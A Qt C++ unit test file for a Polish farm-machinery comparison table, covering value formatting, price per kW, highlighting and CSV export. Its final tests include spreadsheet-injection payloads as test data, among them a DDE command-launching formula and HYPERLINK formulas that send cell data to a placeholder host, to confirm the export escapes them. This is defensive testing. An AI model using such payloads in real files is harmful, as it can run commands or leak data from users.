#include <QtTest>

#include "logic/compare/opisy.h"
#include "logic/compare/tabelaporownania.h"
#include "logic/export/csv.h"

namespace
{
ParametrMaszyny par(const QString &nazwa, const QString &jednostka, QVariant wartosc,
                    QVariant min = {}, QVariant max = {})
{
    return {nazwa, jednostka, wartosc, min, max, QString()};
}

DaneMaszyny maszyna(const QString &id, const QString &nazwa, const QString &typ, QVariant cena,
                    const QList<ParametrMaszyny> &parametry)
{
    DaneMaszyny m;
    m.klucz.maszynaId = id;
    m.klucz.grupa = QStringLiteral("Pługi");
    m.klucz.producent = QStringLiteral("Przykład");
    m.nazwa = nazwa;
    m.typ = typ;
    m.cena = cena;
    m.parametry = parametry;
    return m;
}

const QVariant null = QVariant(QMetaType(QMetaType::Double));

// Three ploughs: "moc" shared, "szerokość" on two, "masa" only on the last;
// one price missing, one range, one NULL value.
QList<DaneMaszyny> trzyPlugi()
{
    return {
        maszyna(QStringLiteral("1"), QStringLiteral("PL 300"), QStringLiteral("3-skibowy"), 12.5,
                {par(QStringLiteral("zapotrz.mocy"), QStringLiteral("kW"), 45.0),
                 par(QStringLiteral("szerokość"), QStringLiteral("m"), 1.2)}),
        maszyna(QStringLiteral("2"), QStringLiteral("PL 400"), QStringLiteral("4-skibowy"), null,
                {par(QStringLiteral("szerokość"), QStringLiteral("m"), 1.6),
                 par(QStringLiteral("zapotrz.mocy"), QStringLiteral("kW"), 0.0, 50.0, 70.0)}),
        maszyna(QStringLiteral("3"), QStringLiteral("PL 500"), QString(), 14.0,
                {par(QStringLiteral("zapotrz.mocy"), QStringLiteral("kW"), 45.0),
                 par(QStringLiteral("masa"), QStringLiteral("kg"), null),
                 par(QStringLiteral("liczba skib"), QString(), 5.0)})};
}

QStringList tytuly(const TabelaPorownania &t, bool tylkoRoznice)
{
    QStringList r;
    for (int i : widoczneWiersze(t, tylkoRoznice))
        r << t.wiersze[i].tytul;
    return r;
}
} // namespace

class TstTabelaPorownania : public QObject
{
    Q_OBJECT
private slots:
    void rowsInOrderOfFirstAppearance();
    void cellsShowValuesRangesAndGaps();
    void differencesAndOnlyDifferences();
    void pricePerKwAndPerMetreOfWorkingWidth_data();
    void pricePerKwAndPerMetreOfWorkingWidth();
    void lowestAndHighestAreTinted_data();
    void lowestAndHighestAreTinted();
    void csvBytesExact_data();
    void csvBytesExact();
    void csvFieldsQuotedWhereNeeded_data();
    void csvFieldsQuotedWhereNeeded();
    void differenceToTheReference_data();
    void differenceToTheReference();
    void onlyNumbersHaveADifference();
    void additionsAndTheMenuCount_data();
    void additionsAndTheMenuCount();
    void legendNamesTheTintsAndTheReference();
    void csvTextThatStartsAFormulaGetsAnApostrophe_data();
    void csvTextThatStartsAFormulaGetsAnApostrophe();
    void csvComparisonNumbersStayNumbersAndFormulasStayText();
};

void TstTabelaPorownania::rowsInOrderOfFirstAppearance()
{
    const TabelaPorownania t = zbudujTabele(trzyPlugi());
    QCOMPARE(tytuly(t, false),
             (QStringList{QStringLiteral("Grupa"), QStringLiteral("Cena (tys.zł)"),
                          QStringLiteral("Data ceny"), QStringLiteral("zapotrz.mocy [kW]"),
                          QStringLiteral("szerokość [m]"), QStringLiteral("masa [kg]"),
                          QStringLiteral("liczba skib"), tytulCenyZaKw()}));
    QVERIFY(t.wiersze.last().obliczony);
    QVERIFY(!t.wiersze.first().obliczony);
    for (const WierszPorownania &w : t.wiersze)
        QCOMPARE(w.komorki.size(), 3);

    // The same name in another unit is another row.
    QList<DaneMaszyny> m = trzyPlugi();
    m[2].parametry << par(QStringLiteral("szerokość"), QStringLiteral("cm"), 180.0);
    QVERIFY(tytuly(zbudujTabele(m), false).contains(QStringLiteral("szerokość [cm]")));
}

void TstTabelaPorownania::cellsShowValuesRangesAndGaps()
{
    const TabelaPorownania t = zbudujTabele(trzyPlugi());
    const QLocale pl(QLocale::Polish, QLocale::Poland);
    auto tekst = [&](int wiersz, int kolumna) {
        return tekstKomorki(t.wiersze[wiersz].komorki[kolumna], pl);
    };
    QCOMPARE(tekst(0, 1), QStringLiteral("Pługi"));
    QCOMPARE(tekst(1, 0), QStringLiteral("12,5"));
    QCOMPARE(tekst(1, 1), QString()); // NULL price: empty, never "0"
    QCOMPARE(tekst(3, 1), QStringLiteral("50–70"));
    QCOMPARE(tekst(4, 2), QString()); // missing for the machine
    QCOMPARE(tekst(5, 2), QString()); // NULL value
    QCOMPARE(tekst(5, 0), QString());
    QCOMPARE(tekstKomorki(t.wiersze[4].komorki[1], QLocale::c()), QStringLiteral("1.6"));

    // Equal bounds are one number, not a range.
    QList<DaneMaszyny> m = trzyPlugi();
    m[0].parametry[1] = par(QStringLiteral("szerokość"), QStringLiteral("m"), 0.0, 3.0, 3.0);
    QCOMPARE(tekstKomorki(zbudujTabele(m).wiersze[4].komorki[0], pl), QStringLiteral("3"));

    // A machine's later row of the same parameter wins.
    m[0].parametry << par(QStringLiteral("szerokość"), QStringLiteral("m"), 2.0);
    QCOMPARE(tekstKomorki(zbudujTabele(m).wiersze[4].komorki[0], pl), QStringLiteral("2"));
}

void TstTabelaPorownania::differencesAndOnlyDifferences()
{
    QList<DaneMaszyny> m = trzyPlugi();
    m[1].parametry[1] = par(QStringLiteral("zapotrz.mocy"), QStringLiteral("kW"), 45.0);
    const TabelaPorownania t = zbudujTabele(m);
    // Same group and same power for all; empty dates everywhere.
    QCOMPARE(tytuly(t, true),
             (QStringList{QStringLiteral("Cena (tys.zł)"), QStringLiteral("szerokość [m]"),
                          QStringLiteral("liczba skib"), tytulCenyZaKw()}));
    // A value against a gap differs; NULL against missing does not ("masa").
    QVERIFY(!t.wiersze[5].rozne);

    // One machine differs from nothing.
    QVERIFY(widoczneWiersze(zbudujTabele({m[0]}), true).isEmpty());
    QCOMPARE(widoczneWiersze(zbudujTabele({}), false).size(), 3);
}

void TstTabelaPorownania::pricePerKwAndPerMetreOfWorkingWidth_data()
{
    QTest::addColumn<QVariant>("cena");
    QTest::addColumn<QList<ParametrMaszyny>>("parametry");
    // The cells as shown; "-" for no such row.
    QTest::addColumn<QString>("zaKw");
    QTest::addColumn<QString>("zaMetr");
    const QString kW = QStringLiteral("kW");
    const QString m = QStringLiteral("m");
    QTest::newRow("power") << QVariant(50.0) << QList<ParametrMaszyny>{par("moc", kW, 100.0)}
                           << "500"
                           << "-";
    QTest::newRow("required power, rounded to the złoty")
        << QVariant(12.5) << QList<ParametrMaszyny>{par("zapotrz.mocy", kW, 45.0)} << "278"
        << "-";
    QTest::newRow("power before required power")
        << QVariant(60.0)
        << QList<ParametrMaszyny>{par("zapotrz.mocy", kW, 30.0), par("moc", kW, 120.0)} << "500"
        << "-";
    QTest::newRow("a power range gives a price range")
        << QVariant(60.0) << QList<ParametrMaszyny>{par("moc", kW, 0.0, 80.0, 120.0)} << "500–750"
        << "-";
    QTest::newRow("power in another unit")
        << QVariant(60.0) << QList<ParametrMaszyny>{par("moc", "KM", 100.0)} << "-"
        << "-";
    QTest::newRow("no price") << QVariant() << QList<ParametrMaszyny>{par("moc", kW, 100.0)} << "-"
                              << "-";
    QTest::newRow("zero power") << QVariant(50.0) << QList<ParametrMaszyny>{par("moc", kW, 0.0)}
                                << "-"
                                << "-";
    QTest::newRow("working width")
        << QVariant(30.0) << QList<ParametrMaszyny>{par("szerokość robocza", m, 2.5)} << "-"
        << "12000";
    QTest::newRow("a width that is not the working width")
        << QVariant(30.0) << QList<ParametrMaszyny>{par("szerokość", m, 2.5)} << "-"
        << "-";
}

void TstTabelaPorownania::pricePerKwAndPerMetreOfWorkingWidth()
{
    QFETCH(QVariant, cena);
    QFETCH(QList<ParametrMaszyny>, parametry);
    QFETCH(QString, zaKw);
    QFETCH(QString, zaMetr);
    DaneMaszyny d = maszyna(QStringLiteral("1"), QStringLiteral("M"), QString(), cena, parametry);
    // A second machine without the numbers keeps its cell empty.
    const TabelaPorownania t =
        zbudujTabele({d, maszyna(QStringLiteral("2"), QStringLiteral("N"), QString(), 10.0, {})});
    auto komorka = [&](const QString &tytul) {
        for (const WierszPorownania &w : t.wiersze) {
            if (w.tytul == tytul) {
                if (!w.obliczony || !tekstKomorki(w.komorki[1], QLocale()).isEmpty())
                    return QStringLiteral("(wrong row)");
                return tekstKomorki(w.komorki[0], QLocale(QLocale::Polish, QLocale::Poland));
            }
        }
        return QStringLiteral("-");
    };
    QCOMPARE(komorka(tytulCenyZaKw()), zaKw);
    QCOMPARE(komorka(tytulCenyZaMetr()), zaMetr);
}

void TstTabelaPorownania::lowestAndHighestAreTinted_data()
{
    QTest::addColumn<QVariantList>("wartosci"); // a number, or a pair for a range; null: gap
    QTest::addColumn<QString>("najnizsze");
    QTest::addColumn<QString>("najwyzsze");
    const QVariant g;
    QTest::newRow("plain numbers") << QVariantList{3.0, 1.0, 2.0} << "010"
                                   << "100";
    QTest::newRow("ties tint every one") << QVariantList{1.0, 5.0, 1.0} << "101"
                                         << "010";
    QTest::newRow("gaps are passed over") << QVariantList{g, 4.0, 2.0} << "001"
                                          << "010";
    QTest::newRow("a range stands at its middle")
        << QVariantList{QVariantList{2.0, 6.0}, 5.0, 3.0} << "001"
        << "010";
    QTest::newRow("all equal: none") << QVariantList{2.0, 2.0, g} << "000"
                                     << "000";
    QTest::newRow("negative values") << QVariantList{-3.0, 0.0, -1.0} << "100"
                                     << "010";
}

void TstTabelaPorownania::lowestAndHighestAreTinted()
{
    QFETCH(QVariantList, wartosci);
    QFETCH(QString, najnizsze);
    QFETCH(QString, najwyzsze);
    QList<DaneMaszyny> m;
    for (int i = 0; i < wartosci.size(); ++i) {
        QList<ParametrMaszyny> p;
        if (wartosci[i].typeId() == QMetaType::QVariantList) {
            const QVariantList z = wartosci[i].toList();
            p << par(QStringLiteral("moc"), QStringLiteral("kW"), 0.0, z[0], z[1]);
        } else if (wartosci[i].isValid()) {
            p << par(QStringLiteral("moc"), QStringLiteral("kW"), wartosci[i]);
        }
        m << maszyna(QString::number(i), QStringLiteral("M%1").arg(i), QString(), null, p);
    }
    const WierszPorownania w = zbudujTabele(m).wiersze.last();
    QString lo, hi;
    for (const KomorkaPorownania &k : w.komorki) {
        lo += k.najnizsza ? u'1' : u'0';
        hi += k.najwyzsza ? u'1' : u'0';
    }
    QCOMPARE(lo, najnizsze);
    QCOMPARE(hi, najwyzsze);

    // Text rows are never tinted.
    const TabelaPorownania tekstowa = zbudujTabele(trzyPlugi());
    for (const KomorkaPorownania &k : tekstowa.wiersze[0].komorki)
        QVERIFY(!k.najnizsza && !k.najwyzsza);
}

void TstTabelaPorownania::csvBytesExact_data()
{
    QTest::addColumn<QLocale>("locale");
    QTest::addColumn<QByteArray>("csv");
    const QByteArray bom("\xEF\xBB\xBF");
    QTest::newRow("Polish: decimal comma")
        << QLocale(QLocale::Polish, QLocale::Poland)
        << bom + ";PL 300 3-skibowy;\"PL \"\"400\"\"; nowy 4-skibowy\";PL 500\r\n"
                 "Producent;Przykład;Przykład;Przykład\r\n"
                 "Cena (tys.zł);12,5;;14\r\n"
                 "zapotrz.mocy [kW];45;50–70;45\r\n"
                 "szerokość [m];1,2;1,6;\r\n"
                 "liczba skib;;;5\r\n"
                 "cena za kW [zł/kW] (obliczona);278;;311\r\n";
    QTest::newRow("C: decimal point")
        << QLocale::c()
        << bom + ";PL 300 3-skibowy;\"PL \"\"400\"\"; nowy 4-skibowy\";PL 500\r\n"
                 "Producent;Przykład;Przykład;Przykład\r\n"
                 "Cena (tys.zł);12.5;;14\r\n"
                 "zapotrz.mocy [kW];45;50–70;45\r\n"
                 "szerokość [m];1.2;1.6;\r\n"
                 "liczba skib;;;5\r\n"
                 "cena za kW [zł/kW] (obliczona);278;;311\r\n";
}

void TstTabelaPorownania::csvBytesExact()
{
    QFETCH(QLocale, locale);
    QFETCH(QByteArray, csv);
    QList<DaneMaszyny> m = trzyPlugi();
    m[1].nazwa = QStringLiteral("PL \"400\"; nowy");
    // "Tylko różnice": the group, the empty dates and "masa" stay out.
    QCOMPARE(tekstCsv(wierszeTekstu(zbudujTabele(m), true, locale)), csv);
}

void TstTabelaPorownania::csvFieldsQuotedWhereNeeded_data()
{
    QTest::addColumn<QString>("pole");
    QTest::addColumn<QString>("zapis");
    QTest::newRow("plain") << "PL 300"
                           << "PL 300";
    QTest::newRow("decimal comma stays bare") << "12,5"
                                              << "12,5";
    QTest::newRow("semicolon") << "a;b"
                               << "\"a;b\"";
    QTest::newRow("quote doubled") << "5\" koło"
                                   << "\"5\"\" koło\"";
    QTest::newRow("line feed") << "dwa\nwiersze"
                               << "\"dwa\nwiersze\"";
    QTest::newRow("carriage return") << "a\rb"
                                     << "\"a\rb\"";
    QTest::newRow("empty") << ""
                           << "";
}

void TstTabelaPorownania::csvFieldsQuotedWhereNeeded()
{
    QFETCH(QString, pole);
    QFETCH(QString, zapis);
    QCOMPARE(poleCsv(pole), zapis);
}

void TstTabelaPorownania::differenceToTheReference_data()
{
    QTest::addColumn<double>("value");
    QTest::addColumn<double>("reference");
    QTest::addColumn<QString>("text");
    QTest::newRow("more") << 60.0 << 45.0 << QStringLiteral("+15 (+33 %)");
    QTest::newRow("less, with the minus sign") << 40.0 << 50.0 << QStringLiteral("−10 (−20 %)");
    QTest::newRow("equal") << 45.0 << 45.0 << QStringLiteral("0 (0 %)");
    QTest::newRow("decimal comma") << 14.0 << 12.5 << QStringLiteral("+1,5 (+12 %)");
    QTest::newRow("no binary fraction shows") << 0.3 << 0.1 << QStringLiteral("+0,2 (+200 %)");
    QTest::newRow("down to nothing") << 0.0 << 12.5 << QStringLiteral("−12,5 (−100 %)");
    QTest::newRow("reference 0: no percentage") << 5.0 << 0.0 << QStringLiteral("+5");
    QTest::newRow("a small difference keeps a decimal")
        << 1002.0 << 1000.0 << QStringLiteral("+2 (+0,2 %)");
    QTest::newRow("negative reference") << -5.0 << -10.0 << QStringLiteral("+5 (+50 %)");
}

void TstTabelaPorownania::differenceToTheReference()
{
    QFETCH(double, value);
    QFETCH(double, reference);
    QFETCH(QString, text);
    QCOMPARE(OpisyPorownania::tekstRoznicy(value, reference, QLocale(QLocale::Polish)), text);
}

void TstTabelaPorownania::onlyNumbersHaveADifference()
{
    const QLocale pl(QLocale::Polish);
    const TabelaPorownania t = zbudujTabele(trzyPlugi());
    auto wiersz = [&](const QString &tytul) {
        for (const WierszPorownania &w : t.wiersze) {
            if (w.tytul == tytul)
                return w;
        }
        return WierszPorownania{};
    };
    // PL 300 45, PL 400 50–70 (a range), PL 500 45.
    const WierszPorownania moc = wiersz(QStringLiteral("zapotrz.mocy [kW]"));
    QCOMPARE(OpisyPorownania::roznicaKomorek(moc.komorki[2], moc.komorki[0], pl),
             QStringLiteral("0 (0 %)"));
    QCOMPARE(OpisyPorownania::roznicaKomorek(moc.komorki[1], moc.komorki[0], pl), QString());
    QCOMPARE(OpisyPorownania::roznicaKomorek(moc.komorki[0], moc.komorki[1], pl), QString());
    // A missing price, and the group's text.
    const WierszPorownania cena = wiersz(QStringLiteral("Cena (tys.zł)"));
    QCOMPARE(OpisyPorownania::roznicaKomorek(cena.komorki[1], cena.komorki[0], pl), QString());
    QCOMPARE(OpisyPorownania::roznicaKomorek(cena.komorki[2], cena.komorki[0], pl),
             QStringLiteral("+1,5 (+12 %)"));
    const WierszPorownania grupa = wiersz(QStringLiteral("Grupa"));
    QCOMPARE(OpisyPorownania::roznicaKomorek(grupa.komorki[1], grupa.komorki[0], pl), QString());
    QCOMPARE(OpisyPorownania::tekstZRoznica(QStringLiteral("14"), QStringLiteral("+1,5 (+12 %)")),
             QStringLiteral("14   +1,5 (+12 %)"));
    QCOMPARE(OpisyPorownania::tekstZRoznica(QStringLiteral("50–70"), QString()),
             QStringLiteral("50–70"));
}

void TstTabelaPorownania::additionsAndTheMenuCount_data()
{
    using D = OpisyPorownania::Dodanie;
    QTest::addColumn<int>("result");
    QTest::addColumn<QString>("machine");
    QTest::addColumn<int>("count");
    QTest::addColumn<QString>("status");
    QTest::addColumn<QString>("menu");
    QTest::newRow("the first") << int(D::Dodano) << "PL 400" << 1
                               << "Dodano do porównania: PL 400 (1 z 6)"
                               << "&Porównaj maszyny... (1)";
    QTest::newRow("already there") << int(D::JuzJest) << "C-80 4x2" << 3
                                   << "Ta maszyna jest już w porównaniu: C-80 4x2 (3 z 6)"
                                   << "&Porównaj maszyny... (3)";
    QTest::newRow("full") << int(D::Pelne) << "PL 400" << 6 << "Porównanie jest pełne (6 z 6)"
                          << "&Porównaj maszyny... (6)";
    QTest::newRow("no name") << int(D::Dodano) << "" << 2 << "Dodano do porównania (2 z 6)"
                             << "&Porównaj maszyny... (2)";
    QTest::newRow("empty: no count")
        << int(D::Dodano) << "PL 400" << 0 << "Dodano do porównania: PL 400 (0 z 6)"
        << "&Porównaj maszyny...";
}

void TstTabelaPorownania::additionsAndTheMenuCount()
{
    QFETCH(int, result);
    QFETCH(QString, machine);
    QFETCH(int, count);
    QFETCH(QString, status);
    QFETCH(QString, menu);
    QCOMPARE(OpisyPorownania::tekstDodania(OpisyPorownania::Dodanie(result), machine, count, 6),
             status);
    QCOMPARE(OpisyPorownania::tekstMenu(count), menu);
}

void TstTabelaPorownania::legendNamesTheTintsAndTheReference()
{
    const QString bez = OpisyPorownania::tekstLegendy(kolorNajnizszej(), kolorNajwyzszej(), {});
    QVERIFY(bez.contains(kolorNajnizszej().name()));
    QVERIFY(bez.contains(kolorNajwyzszej().name()));
    QVERIFY(bez.contains(QStringLiteral("najniższa wartość")));
    QVERIFY(bez.contains(QStringLiteral("najwyższa wartość")));
    QVERIFY(!bez.contains(QStringLiteral("względem")));
    // A machine's name is text, never markup.
    const QString z = OpisyPorownania::tekstLegendy(kolorNajnizszej(), kolorNajwyzszej(),
                                                    QStringLiteral("PL <b>300</b> & co"));
    QVERIFY(
        z.contains(QStringLiteral("różnice względem: <b>PL &lt;b&gt;300&lt;/b&gt; &amp; co</b>")));
}

void TstTabelaPorownania::csvTextThatStartsAFormulaGetsAnApostrophe_data()
{
    QTest::addColumn<QString>("pole");
    QTest::addColumn<bool>("liczba");
    QTest::addColumn<QString>("zapis");
    QTest::newRow("=") << "=2+3" << false << "'=2+3";
    QTest::newRow("+") << "+48 600" << false << "'+48 600";
    QTest::newRow("-") << "-obrotowy" << false << "'-obrotowy";
    QTest::newRow("@") << "@SUM(A1)" << false << "'@SUM(A1)";
    QTest::newRow("tab") << "\tx" << false << "'\tx";
    QTest::newRow("carriage return, quoted") << "\r=1" << false << "\"'\r=1\"";
    QTest::newRow("DDE") << "=cmd|' /C calc'!A0" << false << "'=cmd|' /C calc'!A0";
    QTest::newRow("quoted link") << "=HYPERLINK(\"http://x/?\"&B3;\"PL\")" << false
                                 << "\"'=HYPERLINK(\"\"http://x/?\"\"&B3;\"\"PL\"\")\"";
    QTest::newRow("a text that only holds a sign later") << "PL=300-4" << false << "PL=300-4";
    QTest::newRow("a blank first") << " =1" << false << " =1";
    QTest::newRow("negative number") << "-12,5" << true << "-12,5";
    QTest::newRow("number") << "45" << true << "45";
}

void TstTabelaPorownania::csvTextThatStartsAFormulaGetsAnApostrophe()
{
    QFETCH(QString, pole);
    QFETCH(bool, liczba);
    QFETCH(QString, zapis);
    QCOMPARE(poleCsv(PoleCsv{pole, liczba}), zapis);
}

// Texts come from the catalogue: machine, group and parameter names.
void TstTabelaPorownania::csvComparisonNumbersStayNumbersAndFormulasStayText()
{
    QList<DaneMaszyny> m{maszyna(QStringLiteral("1"),
                                 QStringLiteral("=HYPERLINK(\"http://x/?\"&C3)"), QString(), -12.5,
                                 {par(QStringLiteral("ciąg"), QStringLiteral("kN"), -3.0),
                                  par(QStringLiteral("+zakres"), QString(), 0.0, -5.0, 3.0)}),
                         maszyna(QStringLiteral("2"), QStringLiteral("@PL"), QStringLiteral("-B"),
                                 4.0,
                                 {par(QStringLiteral("ciąg"), QStringLiteral("kN"), 2.0),
                                  par(QStringLiteral("+zakres"), QString(), 0.0, 1.0, 2.0)})};
    m[1].klucz.grupa = QStringLiteral("-2+3");
    const QByteArray csv =
        tekstCsv(wierszeTekstu(zbudujTabele(m), true, QLocale(QLocale::Polish, QLocale::Poland)));
    QCOMPARE(csv,
             "\xEF\xBB\xBF" + QStringLiteral(";\"'=HYPERLINK(\"\"http://x/?\"\"&C3)\";'@PL -B\r\n"
                                             "Producent;Przykład;Przykład\r\n"
                                             "Grupa;Pługi;'-2+3\r\n"
                                             "Cena (tys.zł);-12,5;4\r\n"
                                             "ciąg [kN];-3;2\r\n"
                                             "'+zakres;'-5–3;1–2\r\n")
                                  .toUtf8());
}

QTEST_GUILESS_MAIN(TstTabelaPorownania)
#include "tst_tabelaporownania.moc"
